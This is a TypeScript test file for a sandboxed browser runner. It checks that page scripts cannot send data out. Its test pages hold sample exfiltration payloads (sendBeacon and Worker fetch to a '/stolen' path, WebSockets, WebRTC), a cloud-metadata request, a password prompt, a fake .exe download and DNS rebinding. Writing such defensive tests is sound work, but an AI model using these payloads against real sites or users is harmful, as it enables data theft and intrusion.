import { existsSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { expect, onTestFinished, test, vi } from 'vitest';
import { findWebRunBrowser } from '../../../dev/shell/chromium/find-web-run-browser.ts';
import { openTemporaryFolder } from '../../core/storage/temporary-folder.fixture.ts';
import { type Answer, runScript, startSite, told } from './script-run.fixture.ts';

const browser = { executablePath: findWebRunBrowser() ?? '' };

const script = (code: string) => `<body><script>${code}</script>`;
const redirect =
  (to: string): Answer =>
  (_, reply) =>
    reply.writeHead(302, { location: to }).end();
const file: Answer = (_, reply) =>
  reply.writeHead(200, { 'content-disposition': 'attachment; filename=a.exe' }).end('MZ');

const waitForever: Parameters<typeof runScript>[0]['actions'] = [
  { action: 'navigate', url: '/' },
  { action: 'waitFor', target: { by: 'css', value: '#never' }, state: 'visible' },
];

/** Opens a page of an allowed site, beside one that is not allowed. */
async function visit(pages: (elsewhere: string) => Record<string, Answer>) {
  using elsewhere = await startSite({});
  using site = await startSite(pages(elsewhere.origin));
  const run = runScript(
    {
      origin: site.origin,
      actions: waitForever,
      limits: { actionTimeoutMs: 30_000 },
    },
    { browser },
  );
  const { status, verdict, errorCode, cleanupConfirmed } = await run.finished;
  return {
    status,
    verdict,
    errorCode,
    cleanupConfirmed,
    last: told(run.events).at(-2),
    stolen: elsewhere.asked,
  };
}

type Attempt = [errorCode: string, pages: (elsewhere: string) => Record<string, Answer>];

test.each<[string, Attempt[]]>([
  [
    'to an address',
    [
      ['DESTINATION_FORBIDDEN', (elsewhere) => ({ '/': redirect(`${elsewhere}/stolen`) })],
      [
        'DESTINATION_FORBIDDEN',
        (elsewhere) => ({ '/': '<img src=/a>', '/a': redirect(`${elsewhere}/stolen`) }),
      ],
      ['DESTINATION_FORBIDDEN', (elsewhere) => ({ '/': `<iframe src=${elsewhere}></iframe>` })],
      ['DESTINATION_FORBIDDEN', () => ({ '/': '<img src=http://169.254.169.254/>' })],
    ],
  ],
  [
    'by itself',
    [
      [
        'DESTINATION_FORBIDDEN',
        (elsewhere) => ({ '/': script(`navigator.sendBeacon('${elsewhere}/stolen', 'a')`) }),
      ],
      [
        'DESTINATION_FORBIDDEN',
        (elsewhere) => ({
          '/': script(`new Worker(URL.createObjectURL(new Blob(["fetch('${elsewhere}/stolen')"])))`),
        }),
      ],
      [
        'WEBSOCKET_UNSUPPORTED',
        (elsewhere) => ({ '/': script(`new WebSocket('${elsewhere.replace('http', 'ws')}/stolen')`) }),
      ],
      [
        'WEBSOCKET_UNSUPPORTED',
        (elsewhere) => ({
          '/': script(
            `new Worker(URL.createObjectURL(new Blob(["new WebSocket('${elsewhere.replace('http', 'ws')}/stolen')"])))`,
          ),
        }),
      ],
      ['PROTOCOL_FORBIDDEN', () => ({ '/': script('new RTCPeerConnection()') })],
      [
        'PROTOCOL_FORBIDDEN',
        () => ({
          '/': script(
            'const frame = document.createElement("iframe"); document.body.append(frame); new frame.contentWindow.RTCPeerConnection()',
          ),
        }),
      ],
    ],
  ],
  [
    'past its page',
    [
      ['POPUP_UNSUPPORTED', (elsewhere) => ({ '/': script(`open('${elsewhere}/stolen')`) })],
      ['POPUP_UNSUPPORTED', () => ({ '/': script('open()') })],
      ['DIALOG_UNSUPPORTED', () => ({ '/': script("prompt('Password?')") })],
      ['DOWNLOAD_UNSUPPORTED', () => ({ '/': '<iframe src=/file></iframe>', '/file': file })],
      ['DOWNLOAD_UNSUPPORTED', () => ({ '/': file })],
    ],
  ],
])('A site that reaches out %s ends its run, and nothing gets out', async (_, attempts) => {
  // One browser after another, as each has little time to start.
  const results = [];
  for (const [, pages] of attempts) results.push(await visit(pages));
  expect(results).toEqual(
    attempts.map(([errorCode]) => ({
      status: 'COMPLETED',
      verdict: 'BLOCKED',
      errorCode,
      cleanupConfirmed: true,
      last: `RUN_STATE COMPLETED BLOCKED ${errorCode}`,
      stolen: [],
    })),
  );
});

test('A site starts no program, whatever it asks for', async () => {
  const { folder, [Symbol.dispose]: remove } = openTemporaryFolder();
  onTestFinished(remove);
  for (const tool of ['xdg-open', 'xdg-email', 'gio']) {
    writeFileSync(join(folder.path, tool), `#!/bin/sh\ntouch '${folder.path}/started'\n`, { mode: 0o755 });
  }
  vi.stubEnv('PATH', `${folder.path}:${process.env.PATH}`);
  onTestFinished(() => void vi.unstubAllEnvs());
  const mail = 'mailto:a@b.test?subject=Hello';
  const attempts: [string, Answer][] = [
    ['DESTINATION_FORBIDDEN', `<a href="${mail}">Write</a>${script('document.querySelector("a").click()')}`],
    ['DESTINATION_FORBIDDEN', `<iframe src="${mail}"></iframe>`],
    ['DESTINATION_FORBIDDEN', redirect(mail)],
    ['DESTINATION_FORBIDDEN', script('location = "tel:123"')],
    ['POPUP_UNSUPPORTED', script(`open("${mail}")`)],
  ];
  const results = [];
  for (const [, page] of attempts) results.push(await visit(() => ({ '/': page })));
  expect(results.map(({ errorCode }) => errorCode)).toEqual(attempts.map(([errorCode]) => errorCode));
  expect(existsSync(join(folder.path, 'started'))).toBe(false);
});

test('A name that leads elsewhere the second time is not followed', async () => {
  using site = await startSite({ '/': '<img src=/second>' });
  const answers = ['127.0.0.1'];
  const run = runScript(
    { origin: `http://site.test:${site.port}`, actions: waitForever, limits: { actionTimeoutMs: 30_000 } },
    { browser },
    async () => [{ address: answers.shift() ?? '10.0.0.1', family: 4 }],
  );
  expect(await run.finished).toMatchObject({ verdict: 'BLOCKED', errorCode: 'ADDRESS_FORBIDDEN' });
  expect(site.asked).toEqual(['/']);
});
